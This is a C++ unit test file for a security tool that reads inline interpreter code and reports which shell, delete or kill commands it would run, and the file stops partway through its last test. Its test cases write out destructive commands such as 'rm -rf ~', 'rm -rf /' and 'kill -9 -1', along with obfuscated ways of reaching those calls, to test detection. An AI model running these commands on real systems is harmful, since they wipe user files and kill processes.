#include "tools/security/interpreter_code.h"

#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "platform/process.h"
#include "tools/security/program_output.h"

namespace torvik::tools::security {
namespace {

constexpr std::string_view kHome = "/home/alice";
// The largest code text that is read.
constexpr std::size_t kMaxCodeForTest = 1 << 20;

CodeReading read(std::string_view program, std::string_view code,
                 std::map<std::string, std::string, std::less<>> variables = {}) {
  CodeContext context{kHome, std::move(variables)};
  auto reading = read_code(program, code, context);
  EXPECT_TRUE(reading.has_value()) << program;
  return reading.value_or(CodeReading{});
}

std::string describe(const CodeReading& reading) {
  std::string out;
  for (const auto& command : reading.commands) out += "[" + command + "] ";
  if (reading.unknown) out += "unknown ";
  if (reading.remote_shell) out += "remote-shell";
  return out;
}

// The languages by program name; other programs are no language.
TEST(InterpreterCodeTest, KnowsTheLanguagesByProgramName) {
  for (const char* program :
       {"python", "python3", "python3.11",  "pypy3",       "perl",   "perl5.36", "node",
        "nodejs", "ruby",    "ruby3.1",     "php",         "php8.2", "tclsh",    "tclsh8.6",
        "wish",   "expect",  "lua",         "lua5.4",      "luajit", "awk",      "gawk",
        "mawk",   "nawk",    "busybox awk", "original-awk"}) {
    EXPECT_TRUE(read_code(program, "", {kHome, {}}).has_value()) << program;
  }
  for (const char* program :
       {"sh", "bash", "python-config", "perldoc", "nodemon", "rubocop", "grep", "sed", ""}) {
    EXPECT_FALSE(read_code(program, "", {kHome, {}}).has_value()) << program;
  }
}

// A call that starts a program, runs a shell text, deletes or kills reads
// as the command it runs when its arguments are literals.
TEST(InterpreterCodeTest, ReadsCallsWithLiteralArguments) {
  struct Case {
    const char* program;
    const char* code;
    std::vector<std::string> commands;
  };
  const std::vector<Case> cases = {
      // Python
      {"python3", R"(import subprocess; subprocess.run(["git", "status"]))", {"'git' 'status'"}},
      {"python3", R"(import os; os.system("rm -rf ~"))", {"rm -rf ~"}},
      {"python3", R"(import os; os.popen('ls -l').read())", {"ls -l"}},
      {"python3", "import subprocess as sp\nsp.call('make clean', shell=True)", {"make clean"}},
      {"python3",
       "from subprocess import check_output\ncheck_output(['uname', '-a'], text=True)",
       {"'uname' '-a'"}},
      {"python3", "from subprocess import (run,\n    Popen as P)\nP(['a', 'b'])", {"'a' 'b'"}},
      {"python3", "from os import *\nsystem('id')", {"id"}},
      {"python3", "import subprocess\nsubprocess.getoutput('uptime')", {"uptime"}},
      {"python3", "import subprocess\nsubprocess.run(args=('rm', '-r', 'x'))", {"'rm' '-r' 'x'"}},
      // Without shell=True a string is the program's name.
      {"python3", "import subprocess\nsubprocess.run('rm -rf /tmp/x')", {"'rm -rf /tmp/x'"}},
      {"python3",
       R"(import os; os.execvp("rm", ["rm", "-rf", "/home/alice"]))",
       {"'rm' '-rf' '/home/alice'"}},
      {"python3", R"(import os; os.execl("/bin/rm", "rm", "-rf", "/"))", {"'/bin/rm' '-rf' '/'"}},
      {"python3", R"(import os; os.execle("/bin/ls", "ls", "-l", {}))", {"'/bin/ls' '-l'"}},
      {"python3", R"(import os; os.spawnvp(os.P_WAIT, "rm", ["rm", "-r", "x"]))", {"'rm' '-r' 'x'"}},
      {"python3", R"(import os; os.spawnlp(os.P_WAIT, "rm", "rm", "x"))", {"'rm' 'x'"}},
      {"python3", R"(import os; os.posix_spawnp("rm", ["rm", "y"], {}))", {"'rm' 'y'"}},
      {"python3", "import pty; pty.spawn(['ls', '-l'])", {"'ls' '-l'"}},
      {"python3", "import asyncio\nasyncio.create_subprocess_exec('ls', '-l')", {"'ls' '-l'"}},
      {"python3", "import asyncio\nasyncio.create_subprocess_shell('echo hi')", {"echo hi"}},
      {"python3",
       "import subprocess\nsubprocess.run(['bash', '-s'], input='ls\\nrm -rf /tmp/x\\n', text=True)",
       {"'bash' '-s'", "ls\nrm -rf /tmp/x"}},
      {"python3", "import os; os.kill(-1, 9)", {"kill -9 -1"}},
      {"python3", "import os, signal; os.kill(1234, signal.SIGTERM)", {"kill -TERM 1234"}},
      {"python3", "import os, signal; os.killpg(42, signal.SIGKILL)", {"kill -KILL -42"}},
      {"python3", "import shutil; shutil.rmtree('/home/alice')", {"rm -r '/home/alice'"}},
      {"python3",
       "import os; os.remove('a.txt'); os.unlink('b'); os.rmdir('d')",
       {"rm 'a.txt'", "rm 'b'", "rmdir 'd'"}},
      {"python3",
       "from pathlib import Path\nPath('/tmp/a.txt').unlink()\nPath('/tmp/d').rmdir()",
       {"rm '/tmp/a.txt'", "rmdir '/tmp/d'"}},
      {"python3", "exec(\"import os; os.system('reboot')\")", {"reboot"}},
      {"python3", "import os\nos.system('rm -rf ' 'build')", {"rm -rf build"}},
      {"python3", "import os\nos.system(f'rm -rf {\"x\"}')", {"rm -rf x"}},
      {"python3", "import os\nos.system(b'echo \\x72m')", {"echo rm"}},
      {"python3", "import subprocess; subprocess.run('rm -rf build'.split())", {"'rm' '-rf' 'build'"}},
      {"python3",
       "import subprocess, sys; subprocess.run([sys.executable, '-m', 'pip', 'list'])",
       {"'python3' '-m' 'pip' 'list'"}},
      // Perl
      {"perl", R"(system "rm","-rf",$ENV{HOME})", {"'rm' '-rf' '/home/alice'"}},
      {"perl", "system('ls -l') == 0 or die 'failed';", {"ls -l"}},
      {"perl", "exec('rm', '-r', 'x');", {"'rm' '-r' 'x'"}},
      {"perl", "my @cmd = ('rm', '-rf', \"$ENV{HOME}/x\"); system(@cmd);", {"'rm' '-rf' '/home/alice/x'"}},
      {"perl", "system qw(rm -r build);", {"'rm' '-r' 'build'"}},
      {"perl", "my $out = `ls -l`; my $o2 = qx{rm -rf ~};", {"ls -l", "rm -rf ~"}},
      {"perl", "kill 9, -1;", {"kill -9 -1"}},
      {"perl", "kill 'KILL', 1234, 1235;", {"kill -KILL 1234", "kill -KILL 1235"}},
      {"perl", "kill -9, 1234;", {"kill -9 -1234"}},
      {"perl", "unlink 'a.txt', 'b.txt'; rmdir 'd';", {"rm 'a.txt'", "rm 'b.txt'", "rmdir 'd'"}},
      {"perl",
       "use File::Path qw(rmtree remove_tree); rmtree('/tmp/a'); remove_tree($ENV{HOME}, {verbose => 1});",
       {"rm -r '/tmp/a'", "rm -r '/home/alice'"}},
      {"perl",
       "open(my $fh, '-|', 'find', '/', '-name', 'x'); open(P, 'ps aux |'); open(Q, '| mail x');",
       {"'find' '/' '-name' 'x'", "ps aux", "mail x"}},
      {"perl", "eval 'system(q(reboot))';", {"reboot"}},
      {"perl", "system <<EOT;\nrm -rf /\nEOT\n", {"rm -rf /"}},
      {"perl", "readpipe('id');", {"id"}},
      {"python3",
       "import shutil\nfrom pathlib import Path\nshutil.rmtree(Path.home().joinpath('x', 'y'))",
       {"rm -r '/home/alice/x/y'"}},
      {"node",
       "const fse = require('fs-extra'); fse.removeSync('/home/alice/p'); require('rimraf').sync('q');",
       {"rm -r '/home/alice/p'", "rm -r 'q'"}},
      {"node", "import { rimraf } from 'rimraf'; await rimraf('/tmp/r');", {"rm -r '/tmp/r'"}},
      {"ruby", "FileUtils.remove_dir('/tmp/d', true)", {"rm -r '/tmp/d'"}},
      {"perl", "use File::Path; rmtree('/tmp/e', 0, 1);", {"rm -r '/tmp/e'"}},
      {"perl", "CORE::system('id'); CORE::GLOBAL::exec('top');", {"id", "top"}},
      // Node.js
      {"node",
       "require('child_process').spawnSync('rm', ['-rf', require('os').homedir()])",
       {"'rm' '-rf' '/home/alice'"}},
      {"node",
       "const { execSync, spawn: sp } = require('child_process'); execSync('rm -rf ~'); sp('ls', ['-l']);",
       {"rm -rf ~", "'ls' '-l'"}},
      {"node",
       "const cp = require('node:child_process'); cp.spawnSync('rm -rf /tmp/x', {shell: true});",
       {"rm -rf /tmp/x"}},
      {"node",
       "const cp = require('child_process'); cp.execFile('git', ['status'], (e, out) => console.log(out));",
       {"'git' 'status'"}},
      {"node",
       "import { exec } from 'child_process'; exec(`rm -rf ${process.env.HOME}`);",
       {"rm -rf /home/alice"}},
      {"node",
       "import * as cp from 'child_process'; cp.fork('worker.js', ['a']);",
       {"'node' 'worker.js' 'a'"}},
      {"node", "const spawn = require('child_process').spawn; spawn('ls', ['-l']);", {"'ls' '-l'"}},
      {"node",
       "const util = require('util'); const cp = require('child_process'); "
       "const run = util.promisify(cp.execFile); await run('git', ['status']);",
       {"'git' 'status'"}},
      {"node",
       "const { promisify } = require('util'); const exec = promisify(require('child_process').exec); "
       "await exec('make');",
       {"make"}},
      {"node",
       "import * as fs from 'fs'; fs.rmSync('/home/alice/p', { recursive: true, force: true }); "
       "fs.unlinkSync('a.txt'); fs.rmdirSync('d'); fs.rm('e', () => {});",
       {"rm -r '/home/alice/p'", "rm 'a.txt'", "rmdir 'd'", "rm 'e'"}},
      {"node",
       "const fsp = require('fs/promises'); await fsp.rm(require('os').homedir(), {recursive: true});",
       {"rm -r '/home/alice'"}},
      {"node", "process.kill(-1, 'SIGKILL'); process.kill(1234);", {"kill -KILL -1", "kill -TERM 1234"}},
      {"node", "eval('require(\"child_process\").execSync(\"id\")')", {"id"}},
      // Ruby
      {"ruby", R"(system("rm", "-rf", Dir.home))", {"'rm' '-rf' '/home/alice'"}},
      {"ruby", R"(system "rm -rf ~")", {"rm -rf ~"}},
      {"ruby", R"(system({"A" => "b"}, "rm", "-r", "x"))", {"'rm' '-r' 'x'"}},
      {"ruby",
       R"(require "fileutils"; FileUtils.rm_rf(File.join(Dir.home, "x")); FileUtils.rm_rf ENV["HOME"])",
       {"rm -r '/home/alice/x'", "rm -r '/home/alice'"}},
      {"ruby", "out = `ls -l`; x = %x(rm -rf #{ENV['HOME']})", {"ls -l", "rm -rf /home/alice"}},
      {"ruby",
       R"(Process.kill(:KILL, -1); Process.kill("TERM", 1234))",
       {"kill -KILL -1", "kill -TERM 1234"}},
      {"ruby",
       R"(IO.popen(["ls", "-l"]) { |io| puts io.read }; IO.popen("rm -rf ~"))",
       {"'ls' '-l'", "rm -rf ~"}},
      {"ruby", R"(require 'open3'; Open3.capture2("id"))", {"id"}},
      {"ruby", R"(open("|rm -rf ~"))", {"rm -rf ~"}},
      {"ruby", R"(File.delete("a.txt"); Dir.rmdir("d"); exec("top"))", {"rm 'a.txt'", "rmdir 'd'", "top"}},
      {"ruby", "eval('system(\"id\")')", {"id"}},
      // PHP
      {"php", R"(<?php system("rm -rf ~"); exec("ls", $out); passthru('id'); ?>)", {"rm -rf ~", "ls", "id"}},
      {"php",
       R"($h = getenv("HOME"); shell_exec("rm -rf $h"); $x = `whoami`;)",
       {"rm -rf /home/alice", "whoami"}},
      {"php",
       R"(unlink($_SERVER["HOME"] . "/f"); rmdir("/tmp/d"); posix_kill(-1, 9);)",
       {"rm '/home/alice/f'", "rmdir '/tmp/d'", "kill -9 -1"}},
      {"php",
       R"(proc_open(["rm", "-r", "x"], [], $pipes); pcntl_exec("/bin/rm", ["-rf", "/"]); popen("ls", "r");)",
       {"'rm' '-r' 'x'", "'/bin/rm' '-rf' '/'", "ls"}},
      {"php", R"(eval('system("id");');)", {"id"}},
      // Tcl and expect
      {"tclsh", "exec rm -rf ~", {"'rm' '-rf' '~'"}},
      {"tclsh", "exec rm -rf $env(HOME)", {"'rm' '-rf' '/home/alice'"}},
      {"tclsh", "set h $::env(HOME); file delete -force $h", {"rm -rf '/home/alice'"}},
      {"tclsh", "file delete -force ~/x; file delete a.txt", {"rm -rf '/home/alice/x'", "rm 'a.txt'"}},
      {"tclsh", "set f [open \"|ls -l\" r]; puts [read $f]", {"'ls' '-l'"}},
      {"tclsh", "proc clean {} { exec rm -rf /tmp/build }; clean", {"'rm' '-rf' '/tmp/build'"}},
      {"tclsh", "set c \"rm -rf ~\"; eval exec $c", {"'rm' '-rf' '~'"}},
      {"tclsh", "set p [file join $env(HOME) docs]; exec rm -r $p", {"'rm' '-r' '/home/alice/docs'"}},
      {"tclsh", "puts [exec ls | grep x > out.txt]", {"'ls' | 'grep' 'x' > 'out.txt'"}},
      {"tclsh", "exec rm -rf [file normalize ~]", {"'rm' '-rf' '/home/alice'"}},
      {"expect", "spawn bash; send \"rm -rf ~\\r\"; expect eof", {"'bash'", "rm -rf ~"}},
      {"expect", "system rm -rf /tmp/x", {"rm -rf /tmp/x"}},
      // Lua
      {"lua",
       R"(os.execute("rm -rf ~"); local h = os.getenv("HOME"); os.remove(h .. "/x"))",
       {"rm -rf ~", "rm '/home/alice/x'"}},
      {"lua",
       R"(io.popen("ls"):read("*a"); os.execute "id"; os.execute([[rm -rf /]]))",
       {"ls", "id", "rm -rf /"}},
      {"lua", R"x(local f = load("os.execute('id')"); f())x", {"id"}},
      {"lua", "os.execute(\"\\114m x\")", {"rm x"}},
      // awk
      {"awk", R"(BEGIN { system("rm -rf " ENVIRON["HOME"]) })", {"rm -rf /home/alice"}},
      {"awk", R"(BEGIN { c = "rm -rf /tmp/x"; system(c) })", {"rm -rf /tmp/x"}},
      {"awk", R"(BEGIN { print "rm -rf ~" | "sh" })", {"sh", "rm -rf ~"}},
      {"gawk",
       R"(BEGIN { "date" | getline d; while (("ls -l" | getline line) > 0) n++ })",
       {"date", "ls -l"}},
      {"mawk", R"({ print | "sort -u" })", {"sort -u"}},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    EXPECT_EQ(reading.commands, c.commands)
        << c.program << ": " << c.code << "\n  read: " << describe(reading);
    EXPECT_FALSE(reading.unknown) << c.program << ": " << c.code << "\n  read: " << describe(reading);
    EXPECT_FALSE(reading.remote_shell) << c.code;
  }
}

// awk's -v values are literals the code may use.
TEST(InterpreterCodeTest, ReadsAwkVariablesGivenWithV) {
  CodeReading reading = read("awk", "BEGIN{system(c)}", {{"c", "rm -rf ~"}});
  EXPECT_EQ(reading.commands, std::vector<std::string>{"rm -rf ~"});
  EXPECT_FALSE(reading.unknown);
  reading = read("gawk", "BEGIN{system(c \" \" d)}", {{"c", "rm -rf"}, {"d", "/tmp/x"}});
  EXPECT_EQ(reading.commands, std::vector<std::string>{"rm -rf /tmp/x"});
  // Without the value, or given another one in the code, it is unknown.
  EXPECT_TRUE(read("awk", "BEGIN{system(c)}").unknown);
  EXPECT_TRUE(read("awk", "BEGIN{c = \"ls\"; system(c)}", {{"c", "rm -rf ~"}}).unknown);
}

// Every spelling of the home folder reads as this user's home.
TEST(InterpreterCodeTest, ReadsTheHomeInEachLanguagesSpelling) {
  struct Case {
    const char* program;
    const char* code;
  };
  const std::vector<Case> cases = {
      {"python3", "import os, shutil; shutil.rmtree(os.path.expanduser('~'))"},
      {"python3", "import os, shutil; shutil.rmtree(os.environ['HOME'])"},
      {"python3", "import os, shutil; shutil.rmtree(os.environ.get('HOME'))"},
      {"python3", "import os, shutil; shutil.rmtree(os.getenv('HOME'))"},
      {"python3", "import shutil; from pathlib import Path; shutil.rmtree(Path.home())"},
      {"python3", "import shutil, pathlib; shutil.rmtree(pathlib.Path('~').expanduser())"},
      {"python3", "import shutil, os.path; shutil.rmtree(os.path.join(os.path.expanduser('~/x'), '..'))"},
      {"perl", "use File::Path; rmtree($ENV{HOME});"},
      {"perl", "use File::Path; rmtree($ENV{'HOME'});"},
      {"perl", "use File::Path; rmtree(\"$ENV{HOME}\");"},
      {"node", "require('fs').rmSync(process.env.HOME, {recursive: true})"},
      {"node", "require('fs').rmSync(process.env['HOME'], {recursive: true})"},
      {"node", "const os = require('os'); require('fs').rmSync(os.homedir(), {recursive: true})"},
      {"ruby", "FileUtils.rm_rf(ENV['HOME'])"},
      {"ruby", "FileUtils.rm_rf(ENV.fetch('HOME'))"},
      {"ruby", "FileUtils.rm_rf(Dir.home)"},
      {"ruby", "FileUtils.rm_rf(File.expand_path('~'))"},
      {"ruby", "FileUtils.rm_rf(\"#{Dir.home}\")"},
      {"php", "unlink(getenv('HOME'));"},
      {"php", "unlink($_SERVER['HOME']);"},
      {"php", "unlink($_ENV['HOME']);"},
      {"tclsh", "file delete -force $env(HOME)"},
      {"tclsh", "file delete -force ~"},
      {"tclsh", "file delete -force [file normalize ~]"},
      {"lua", "os.remove(os.getenv('HOME'))"},
      {"awk", "BEGIN { system(\"rm -r \" ENVIRON[\"HOME\"]) }"},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    ASSERT_EQ(reading.commands.size(), 1u) << c.code << "\n  read: " << describe(reading);
    EXPECT_NE(reading.commands[0].find("/home/alice"), std::string::npos)
        << c.code << ": " << reading.commands[0];
    EXPECT_FALSE(reading.unknown) << c.code;
  }
  // Code that changes HOME first: the spellings no longer name the home.
  EXPECT_TRUE(
      read("python3", "import os, shutil\nos.environ['HOME'] = '/tmp/x'\nshutil.rmtree(os.environ['HOME'])")
          .unknown);
  EXPECT_TRUE(read("perl", "$ENV{HOME} = '/tmp/x'; system('rm', '-rf', $ENV{HOME});").unknown);
  // Without a home from the caller, the commands name $HOME.
  auto reading =
      read_code("python3", "import shutil, os; shutil.rmtree(os.environ['HOME'] + '/x')", {"", {}});
  ASSERT_TRUE(reading);
  EXPECT_EQ(reading->commands, std::vector<std::string>{"rm -r ''\"$HOME\"'/x'"});
}

// A name assigned a literal is followed; a name bound or changed any other
// way is not.
TEST(InterpreterCodeTest, FollowsNamesOnlyWhenSimple) {
  struct Case {
    const char* program;
    const char* code;
    std::vector<std::string> commands;  // empty: unknown
  };
  const std::vector<Case> cases = {
      {"python3", "import os\nh = os.environ['HOME']\nos.system(f'rm -rf {h}')", {"rm -rf /home/alice"}},
      {"python3",
       "import subprocess\ncmd = ['rm', '-rf', 'build']\nsubprocess.run(cmd, check=True)",
       {"'rm' '-rf' 'build'"}},
      {"python3",
       "import subprocess\nbase = '/srv'\nt = base + '/x'\nsubprocess.run(['rm', '-r', t])",
       {"'rm' '-r' '/srv/x'"}},
      {"python3", "import os\ndef f():\n    os.system(C)\nC = 'ls'\nf()", {"ls"}},
      {"python3",
       "import subprocess\ncmd = ['git', 'status']\nprint(cmd)\nsubprocess.run(cmd, check=True)",
       {"'git' 'status'"}},
      {"perl", "my @c = ('ls', '-l'); print join(' ', @c); system(@c);", {"'ls' '-l'"}},
      {"perl", "my $c = 'ls'; eval { system($c) };", {"ls"}},
      {"tclsh", "set c ls; eval {exec $c}", {"'ls'"}},
      {"perl", "my $h = $ENV{HOME}; system(\"rm -rf $h\");", {"rm -rf /home/alice"}},
      {"perl", "my $d = '/srv'; system(\"rm -rf ${d}/x\");", {"rm -rf /srv/x"}},
      {"node", "function f() { const c = 'ls -l'; require('child_process').execSync(c); }", {"ls -l"}},
      {"ruby", "h = ENV['HOME']; system(\"rm -rf #{h}\")", {"rm -rf /home/alice"}},
      {"lua", "local c = 'rm -rf /tmp/y'; os.execute(c)", {"rm -rf /tmp/y"}},
      {"tclsh", "set c {rm -rf /tmp/z}; exec sh -c $c", {"'sh' '-c' 'rm -rf /tmp/z'"}},
      // Each of these binds the name to something the reading cannot see.
      {"python3", "import subprocess\nfor d in ['a']:\n    subprocess.run(['rm', '-r', d])\nd = 'x'", {}},
      {"python3", "import subprocess\ncmd = 'ls'\ncmd = 'rm -rf ~'\nsubprocess.run(cmd, shell=True)", {}},
      {"python3", "import os\nc = 'ls'\nc += ' ~'\nos.system(c)", {}},
      {"python3", "import os\nc = 'ls'\nc, d = input(), 1\nos.system(c)", {}},
      {"python3", "import os\nc = 'ls'\ndef f(c):\n    os.system(c)", {}},
      {"python3", "import os\nc = 'ls'\nwith open('x') as c:\n    os.system(c)", {}},
      {"python3", "import os\nc = 'ls'\ng = lambda c: os.system(c)", {}},
      {"python3", "import subprocess\nc = ['ls']\nc.append(input())\nsubprocess.run(c)", {}},
      {"python3", "import os\nc = 'ls'\n[os.system(c) for c in ['rm -rf ~']]", {}},
      {"python3", "import os\nc = 'ls'\nif (c := input()):\n    os.system(c)", {}},
      {"python3", "import os\nc = 'ls'\nglobals()['c'] = input()\nos.system(c)", {}},
      {"perl", "my $c = 'ls'; $c .= ' ~'; system($c);", {}},
      {"perl", "my $c = 'ls'; $c =~ s/ls/rm/; system($c);", {}},
      {"perl", "my @c = ('ls'); push @c, $ARGV[0]; system(@c);", {}},
      {"perl", "my $c = 'ls'; foreach $c (@ARGV) { system($c) }", {}},
      {"perl", "my $c = 'ls'; chomp($c = <STDIN>); system($c);", {}},
      {"node", "const cp = require('child_process'); let c = 'ls'; [1].forEach((c) => cp.execSync(c));", {}},
      {"node",
       "const cp = require('child_process'); let c = 'ls'; for (c of process.argv) cp.execSync(c);",
       {}},
      {"ruby", "c = 'ls'; ARGV.each { |c| system(c) }", {}},
      {"ruby", "c = 'ls'; c << ' ~'; system(c)", {}},
      {"php", "$c = 'ls'; foreach ($argv as $c) { system($c); }", {}},
      {"php", "$c = 'ls'; extract($_GET); system($c);", {}},
      {"lua", "local c = 'ls'; for _, c in ipairs(arg) do os.execute(c) end", {}},
      {"awk", "BEGIN { c = \"ls\" } { getline c; system(c) }", {}},
      {"tclsh", "set c ls; foreach c $argv { exec $c }", {}},
      {"tclsh", "set c ls; gets stdin c; exec $c", {}},
      // Set by text run as code, or under another spelling.
      {"python3", "import os\ncmd = 'ls'\nexec(\"cmd = 'rm -rf ~'\")\nos.system(cmd)", {}},
      {"perl", "my $c = 'ls'; eval q{$c = 'rm -rf ~'}; system($c);", {}},
      {"tclsh", "set c ls; eval \"set c {rm -rf /tmp/q}\"; exec $c", {}},
      {"tclsh", "set c ls; set ::c {rm -rf ~}; exec $c", {}},
      // Given to a function that may change it in place.
      {"python3",
       "import subprocess\ndef add(c):\n    c.append('/home/alice')\ncmd = ['rm', '-rf']\nadd(cmd)\n"
       "subprocess.run(cmd)",
       {}},
      {"perl", "sub f { $_[0] = 'rm -rf ~' } my $c = 'ls'; f($c); system($c);", {}},
      {"ruby", "def f(s) s.replace('rm -rf ~') end; c = 'ls'; f(c); system(c)", {}},
      {"php", "function f(&$x) { $x = 'rm -rf ~'; } $c = 'ls'; f($c); system($c);", {}},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    if (c.commands.empty()) {
      EXPECT_TRUE(reading.unknown) << c.program << ": " << c.code << "\n  read: " << describe(reading);
    } else {
      EXPECT_EQ(reading.commands, c.commands)
          << c.program << ": " << c.code << "\n  read: " << describe(reading);
      EXPECT_FALSE(reading.unknown) << c.program << ": " << c.code;
    }
  }
}

// A call that runs, deletes or kills with arguments the reading cannot
// see, and ways of reaching such calls that it does not read, are unknown.
TEST(InterpreterCodeTest, CallsWithUnreadableArgumentsAreUnknown) {
  struct Case {
    const char* program;
    const char* code;
  };
  const std::vector<Case> cases = {
      {"python3", "import subprocess; subprocess.run(input())"},
      {"python3", "import os, sys; os.system(sys.argv[1])"},
      {"python3", "import subprocess; subprocess.run(['rm', '-rf', *dirs])"},
      {"python3", "import subprocess; subprocess.run('ls', shell=flag)"},
      {"python3", "import subprocess; subprocess.run(['ls'], executable='/bin/rm')"},
      {"python3", "import os; f = os.system; f('rm -rf ~')"},
      {"python3", "import os; getattr(os, 'system')('id')"},
      {"python3", "__import__('os').system('id')"},
      {"python3", "import importlib; importlib.import_module('os').system('id')"},
      {"python3", "exec(input())"},
      {"python3", "import os; os.kill(os.getppid(), 9)"},
      {"python3", "import shutil; shutil.rmtree(path)"},
      {"python3", "from pathlib import Path\nfor p in Path('.').glob('*'):\n    p.unlink()"},
      {"python3", "import os; os.system('%s' % cmd)"},
      // Escapes whose text is not computed.
      {"python3", R"(import os; os.system('\N{LATIN SMALL LETTER R}m -rf ~'))"},
      {"perl", R"(system("\LRM -RF\E ~");)"},
      {"lua", R"(os.execute("r\z   m -rf ~"))"},
      {"python3", "import os; os.system('{}'.format(cmd))"},
      {"python3", "import os; os.system(f'{cmd!r}')"},
      {"python3", "import ctypes; ctypes.CDLL(None).system(b'id')"},
      {"python3", "import os; os.chdir(input()); os.system('rm -rf *')"},
      {"perl", "system($ARGV[0]);"},
      {"perl", "my @a = @ARGV; system(@a);"},
      {"perl", "exec {'/bin/sh'} '-sh';"},
      {"perl", "kill 'KILL', $pid;"},
      {"perl", "foreach my $f (@ARGV) { unlink $f }"},
      {"perl", "unlink;"},
      {"perl", "s/x/system('id')/e;"},
      {"perl", "open(FH, $file);"},
      {"perl", "my $c = join(' ', @ARGV); `$c`;"},
      {"node", "const cp = require('child_process'); cp.execSync(process.argv[2]);"},
      {"node", "const cp = require('child_process'); const opts = getOpts(); cp.spawn('ls', [], opts);"},
      {"node", "const cp = require('child_process'); cp['exec' + 'Sync']('id')"},
      {"node", "const m = 'child_' + 'process'; require(m).execSync('id')"},
      {"node", "new Function('return 1')()"},
      {"node", "process.binding('spawn_sync')"},
      {"node", "process.kill(pid)"},
      {"ruby", "system(ARGV[0])"},
      {"ruby", "Kernel.send(:system, 'id')"},
      {"ruby", "system(*ARGV)"},
      {"ruby", "FileUtils.rm_rf(dir)"},
      {"php", "system($_GET['c']);"},
      {"php", "$f = 'sys' . 'tem'; $f('id');"},
      {"php", "array_map('system', ['id']);"},
      {"php", "call_user_func('exec', 'id');"},
      {"tclsh", "exec {*}$cmd"},
      {"tclsh", "foreach d {a b} { file delete -force $d }"},
      {"tclsh", "rename exec e; e rm -rf ~"},
      {"tclsh", "$cmd rm -rf ~"},
      {"tclsh", "source /tmp/x.tcl"},
      {"tclsh", "open $path r"},
      // A command in braces that may be data is not certain enough to rate.
      {"tclsh", "set help {exec rm -rf ~ deletes everything}; puts $help"},
      {"lua", "local e = os.execute; e('id')"},
      {"lua", "os.execute(arg[1])"},
      {"lua", "dofile('x.lua')"},
      {"awk", "{ system($0) }"},
      {"awk", "{ print $0 | \"sh\" }"},
      {"awk", "{ print | $1 }"},
      {"awk", "{ $0 | getline x }"},
      // A known call reached through its own attributes or the module's.
      {"python3", "import os; os.__dict__['system']('id')"},
      {"python3", "import os; os.system.__call__('id')"},
      {"node", "const cp = require('child_process'); cp.exec.call(null, 'id')"},
      {"node", "(await import('child_process')).exec('id')"},
      {"ruby", "method(:system).call('id')"},
      {"python3", "import sys; sys.modules['os'].system('id')"},
      {"python3", "from os import system\nf = system"},
      {"python3", "import sh; sh.rm('-rf', 'x')"},
      {"ruby", "obj.send(:system, 'id')"},
      {"ruby", "obj.send(name, 'id')"},
      {"lua", "require('posix').exec('/bin/rm', {'-rf', '/'})"},
      {"tclsh", "interp create x; x eval $script"},
      // A shell or interpreter started without a script runs what the code
      // writes to it.
      {"python3",
       "import subprocess; subprocess.Popen(['sh'], stdin=subprocess.PIPE).communicate(b'rm -rf ~')"},
      {"python3", "import os; os.popen('sh', 'w').write('rm -rf ~')"},
      {"python3", "import subprocess; subprocess.run(['bash'], input=data)"},
      {"perl", "open(my $sh, '|-', 'bash'); print $sh 'rm -rf ~';"},
      {"ruby", "IO.popen('python3', 'w') { |p| p.puts 'import os' }"},
  };
  for (const auto& c : cases) {
    CodeReading reading = read(c.program, c.code);
    EXPECT_TRUE(reading.unknown) << c.program << ": " << c.code << "\n  read: " << describe(reading);
  }
}

// Everyday code that starts, deletes and kills nothing reads as harmless.
TEST(InterpreterCodeTest, HarmlessCodeReadsEmpty) {
  struct Case {
    const char* program;
    const char* code;
  };
  const std::vector<Case> cases = {
      {"python3", "print('hello')"},
      {"python3", "import json, sys\ndata = json.load(sys.stdin)\nprint(json.dumps(data, indent=2))"},
      {"python3",
       "import os, sys\nprint(os.getcwd(), sys.argv)\nwith open('x') as fh:\n    data = fh.read()\n"
       "os.makedirs('a/b', exist_ok=True)\nfor root, dirs, files in os.walk('.'):\n    print(root)"},
      {"python3",
       "import subprocess\nprint(subprocess.PIPE, subprocess.DEVNULL)\ntry:\n    pass\n"
       "except subprocess.CalledProcessError as e:\n    print(e)"},
      {"python3", "import re\nprint(re.sub(r'\\s+', ' ', 'a  b'))  # os.system('x') in a comment"},
      {"python3", "s = '''\nimport os\nos.system(\"rm -rf ~\")\n'''\nprint(s)"},
      {"python3", "class A:\n    def system(self):\n        return 1\n    def run(self):\n        pass"},
      {"perl", "print \"hello\\n\"; my %h = (a => 1); for my $k (keys %h) { print \"$k\\n\" }"},
      {"perl", "while (<>) { chomp; print if /system|unlink/ }"},
      {"perl", "my @l = split /,/, $line; print join('-', @l), \"\\n\";"},
      {"perl", "print <<'EOF';\nsystem('rm -rf ~');\nEOF\n"},
      {"perl", "eval { die 'x' }; print $@ if $@;"},
      {"node",
       "const fs = require('fs'); const d = JSON.parse(fs.readFileSync('p.json', 'utf8')); "
       "console.log(d.name); const m = /exec/.exec('x');"},
      {"node", "const path = require('path'); console.log(path.join(__dirname, 'a'));"},
      {"node", "// require('child_process').execSync('rm -rf ~')\nconsole.log(1)"},
      {"ruby", "puts 'hello'; [1, 2].each { |x| puts x * 2 }; File.read('x').lines.each do |l| puts l end"},
      {"ruby", "File.open('x.txt', 'w') { |f| f.puts 'hi' }"},
      {"php", "<?php echo \"hello\"; $a = [1, 2]; foreach ($a as $v) { echo $v; } ?>"},
      {"php", "$s = file_get_contents('x'); echo strlen($s);"},
      {"tclsh", "puts \"hello\"; set x [expr {1 + 2}]; foreach i {1 2 3} { puts $i }"},
      {"tclsh", "proc add {a b} { return [expr {$a + $b}] }; puts [add 1 2]"},
      {"lua", "local t = {} table.remove(t, 1) print('x')"},
      {"lua", "for i = 1, 10 do print(i) end -- os.execute('x')"},
      {"awk", "{ print $1 }"},
      {"python3", "import os\ntry:\n    os.kill(pid, 0)\nexcept OSError:\n    print('gone')"},
      {"lua", "local json = require('json'); print(json.encode({}))"},
      {"python3", "import re, platform\np = re.compile(r'\\d+')\nprint(platform.system(), p.findall('a1'))"},
      {"python3", "model.to(device).eval()\nsession.exec(statement)\ncursor.execute('select 1')"},
      {"python3", "import platform\nsystem = platform.system()\nprint(system)"},
      {"ruby", "obj.send(:foo); x.public_send('bar', 1)"},
